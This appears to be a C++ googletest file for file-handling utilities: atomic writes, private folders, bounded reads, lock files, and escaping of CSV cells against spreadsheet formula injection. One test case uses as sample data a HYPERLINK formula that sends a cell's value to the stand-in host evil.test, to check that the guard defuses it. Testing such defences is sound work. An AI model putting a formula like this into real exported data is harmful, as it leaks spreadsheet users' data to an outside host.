// Whole-or-nothing writes, private folders and files, name cuts by bytes,
// bounded reads of picked files, the exclusive hold on a lock file, and the
// spreadsheet guard of CSV cells.
#include <sys/stat.h>
#include <unistd.h>

#include <cerrno>

#include <gtest/gtest.h>

#include "runtime/csv.hpp"
#include "runtime/files.hpp"
#include "support/files.hpp"
#include "support/temp_dir.hpp"

namespace {

namespace fs = std::filesystem;
namespace files = runtime::files;
using support::entries;
using support::read_file;

struct TempDir {
  fs::path path = support::fresh_dir("files");
  ~TempDir() {
    std::error_code ec;
    fs::remove_all(path, ec);
  }
};

const std::string kLetter4 = "\xF0\x9D\x90\x80"; // U+1D400, four bytes

TEST(CutToBytes, NeverSplitsACharacter) {
  const std::string sixty = [] {
    std::string s;
    for (int i = 0; i < 60; ++i) s += kLetter4;
    return s;
  }();
  const struct {
    std::string in;
    std::size_t max;
    std::string out;
  } cases[] = {
      {"abc", 3, "abc"},
      {"abc", 2, "ab"},
      {"abc", 0, ""},
      {"Nhóm", 3, "Nh"}, // "ó" is two bytes: both or neither
      {"Nhóm", 4, "Nhó"},
      {kLetter4 + kLetter4, 7, kLetter4},
      {kLetter4, 3, ""},
      {sixty, 239, sixty.substr(0, 236)},
      {sixty, 240, sixty},
  };
  for (const auto& c : cases) EXPECT_EQ(files::cut_to_bytes(c.in, c.max), c.out) << c.in << " / " << c.max;
}

TEST(WriteAtomic, ReplacesWholeAndLeavesNoTemporaryFile) {
  TempDir d;
  const auto path = d.path / "a.csv";
  ASSERT_TRUE(files::write_atomic(path, "first, longer content"));
  ASSERT_TRUE(files::write_atomic(path, "second"));
  EXPECT_EQ(read_file(path), "second");
  EXPECT_EQ(entries(d.path), (std::vector<std::string>{"a.csv"}));
  EXPECT_EQ(support::mode_of(path) & 0600, 0600u);
  // private files
  ASSERT_TRUE(files::write_atomic(d.path / "p", "x", 0600));
  EXPECT_EQ(support::mode_of(d.path / "p"), 0600u);
}

TEST(WriteAtomic, AFailureInTheMiddleKeepsWhatWasOnDisk) {
  TempDir d;
  const auto path = d.path / "members.csv";
  const std::string earlier(30000, 'e');
  ASSERT_TRUE(files::write_atomic(path, earlier));
  {
    support::FileSizeCap cap(20480);
    auto r = files::write_atomic(path, std::string(210854, 'n'));
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error(), "File too large");
  }
  EXPECT_EQ(read_file(path), earlier);
  EXPECT_EQ(entries(d.path), (std::vector<std::string>{"members.csv"}));

  // a missing folder, and a folder in place of the file: the system's words
  EXPECT_EQ(files::write_atomic(d.path / "no" / "x", "x").error(), "No such file or directory");
  fs::create_directory(d.path / "dir");
  EXPECT_EQ(files::write_atomic(d.path / "dir", "x").error(), "Is a directory");
  EXPECT_EQ(entries(d.path), (std::vector<std::string>{"dir", "members.csv"}));
}

TEST(PrivateDirs, NewFoldersAndFilesAreTheUsersOnly) {
  TempDir d;
  ::chmod(d.path.c_str(), 0755);
  ASSERT_TRUE(files::create_private_dirs(d.path / "data" / "accounts" / "a1"));
  EXPECT_EQ(support::mode_of(d.path), 0755u); // an existing folder is left alone
  EXPECT_EQ(support::mode_of(d.path / "data"), 0700u);
  EXPECT_EQ(support::mode_of(d.path / "data" / "accounts"), 0700u);
  EXPECT_EQ(support::mode_of(d.path / "data" / "accounts" / "a1"), 0700u);
  ASSERT_TRUE(files::create_private_dirs(d.path / "data")); // already there

  ASSERT_TRUE(files::create_private_file(d.path / "data" / "f.db"));
  EXPECT_EQ(support::mode_of(d.path / "data" / "f.db"), 0600u);
  { std::ofstream(d.path / "data" / "f.db") << "kept"; }
  ASSERT_TRUE(files::create_private_file(d.path / "data" / "f.db"));
  EXPECT_EQ(read_file(d.path / "data" / "f.db"), "kept");

  { std::ofstream(d.path / "plain") << "x"; }
  EXPECT_FALSE(files::create_private_dirs(d.path / "plain" / "sub"));
  EXPECT_FALSE(files::create_private_dirs(d.path / "plain"));
}

TEST(ReadRegularFile, OnlyRegularFilesWithinTheCap) {
  TempDir d;
  { std::ofstream(d.path / "ok.csv") << "0912345678\n"; }
  auto ok = files::read_regular_file((d.path / "ok.csv").string(), 11);
  ASSERT_TRUE(ok);
  EXPECT_EQ(*ok, "0912345678\n");
  EXPECT_EQ(files::read_regular_file((d.path / "ok.csv").string(), 10).error().kind, files::ReadFailure::TooLarge);
  { std::ofstream(d.path / "empty"); }
  EXPECT_EQ(files::read_regular_file((d.path / "empty").string(), 0).value(), "");

  // none of these is read: a device without end, a pipe without writer (its
  // open would wait), a folder, a sparse file of a terabyte
  ASSERT_EQ(::mkfifo((d.path / "pipe").c_str(), 0600), 0);
  support::sparse_file(d.path / "huge.png", 1ull << 40);
  const struct {
    std::string path;
    files::ReadFailure kind;
    std::string message;
  } refused[] = {
      {"/dev/zero", files::ReadFailure::NotRegular, ""},
      {(d.path / "pipe").string(), files::ReadFailure::NotRegular, ""},
      {d.path.string(), files::ReadFailure::Folder, "Is a directory"},
      {(d.path / "huge.png").string(), files::ReadFailure::TooLarge, ""},
      {(d.path / "missing").string(), files::ReadFailure::System, "No such file or directory"},
  };
  for (const auto& c : refused) {
    auto r = files::read_regular_file(c.path, 64ull << 20);
    ASSERT_FALSE(r) << c.path;
    EXPECT_EQ(r.error().kind, c.kind) << c.path;
    EXPECT_EQ(r.error().message, c.message) << c.path;
  }
}

// Runs `f` as a user whom the modes of the test's files keep from writing:
// the tests' own user, or nobody when they run as root (root writes
// whatever the modes say).
template <class F>
auto as_a_user_who_may_not_write(F f) {
  const bool root = ::geteuid() == 0;
  if (root && ::seteuid(65534) != 0) ADD_FAILURE() << "seteuid: " << errno;
  auto r = f();
  if (root && ::seteuid(0) != 0) ADD_FAILURE() << "seteuid back: " << errno;
  return r;
}

TEST(ExclusiveLock, HeldOnAPlainFileEvenOneThatMayOnlyBeRead) {
  TempDir d;
  // A missing file is made; a second hold waits for the first to go.
  const auto made = d.path / "made.lock";
  {
    auto first = files::try_lock_exclusive(made);
    ASSERT_TRUE(first) << first.error().message;
    EXPECT_TRUE(fs::is_regular_file(made));
    auto second = files::try_lock_exclusive(made);
    ASSERT_FALSE(second);
    EXPECT_EQ(second.error().kind, files::LockFailure::Held);
  }
  EXPECT_TRUE(files::try_lock_exclusive(made));

  // A read-only data folder whose lock file is there: held through a file
  // opened for reading alone, and it keeps a second copy out all the same.
  const auto folder = d.path / "read-only";
  fs::create_directory(folder);
  { std::ofstream(folder / "q.lock"); }
  ASSERT_EQ(::chmod((folder / "q.lock").c_str(), 0444), 0);
  ASSERT_EQ(::chmod(folder.c_str(), 0555), 0);
  {
    auto held = as_a_user_who_may_not_write([&] { return files::try_lock_exclusive(folder / "q.lock"); });
    ASSERT_TRUE(held) << held.error().message;
    auto other = files::try_lock_exclusive(folder / "q.lock");
    ASSERT_FALSE(other);
    EXPECT_EQ(other.error().kind, files::LockFailure::Held);
  }
  EXPECT_TRUE(files::try_lock_exclusive(folder / "q.lock"));
  // A lock file that is missing there cannot be made: the reason is that,
  // not that it is missing.
  auto missing = as_a_user_who_may_not_write([&] { return files::try_lock_exclusive(folder / "none.lock"); });
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error().kind, files::LockFailure::System);
  EXPECT_EQ(missing.error().code, EACCES);
  EXPECT_EQ(missing.error().message, "Permission denied");
  ::chmod(folder.c_str(), 0755);
}

TEST(ExclusiveLock, NothingButAPlainFileIsHeld) {
  TempDir d;
  fs::create_directory(d.path / "folder");
  ASSERT_EQ(::mkfifo((d.path / "pipe").c_str(), 0600), 0);
  { std::ofstream(d.path / "plain") << "x"; }
  fs::create_symlink(d.path / "plain", d.path / "link");
  const struct {
    fs::path path;
    files::LockFailure kind;
  } refused[] = {
      {d.path / "folder", files::LockFailure::Folder},
      {d.path / "pipe", files::LockFailure::NotRegular}, // and its open does not wait for a writer
      {d.path / "link", files::LockFailure::NotRegular}, // nothing is followed
      {"/dev/null", files::LockFailure::NotRegular},
      {d.path / "missing" / "q.lock", files::LockFailure::System},
  };
  for (const auto& c : refused) {
    SCOPED_TRACE(c.path);
    auto r = files::try_lock_exclusive(c.path);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error().kind, c.kind);
  }
  EXPECT_TRUE(fs::is_directory(d.path / "folder"));
  EXPECT_EQ(read_file(d.path / "plain"), "x");
}

TEST(CsvCell, FormulaLikeCellsAreGuardedAndReadBackUnchanged) {
  const struct {
    std::string cell, written;
  } cases[] = {
      {"=HYPERLINK(\"http://evil.test/?\"&A1,\"Bấm\")", "'=HYPERLINK(\"http://evil.test/?\"&A1,\"Bấm\")"},
      {"+84912345678", "'+84912345678"},
      {"-1", "'-1"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tx", "'\tx"},
      {"\rx", "'\rx"},
      {"'=x", "''=x"},
      {"''-x", "'''-x"},
      {"'abc", "'abc"},
      {"'", "'"},
      {"a=b", "a=b"},
      {"Nguyễn Văn A", "Nguyễn Văn A"},
      {"", ""},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(runtime::csv::guard_cell(c.cell), c.written) << c.cell;
    EXPECT_EQ(runtime::csv::unguard_cell(c.written), c.cell) << c.cell;
  }
}

} // namespace
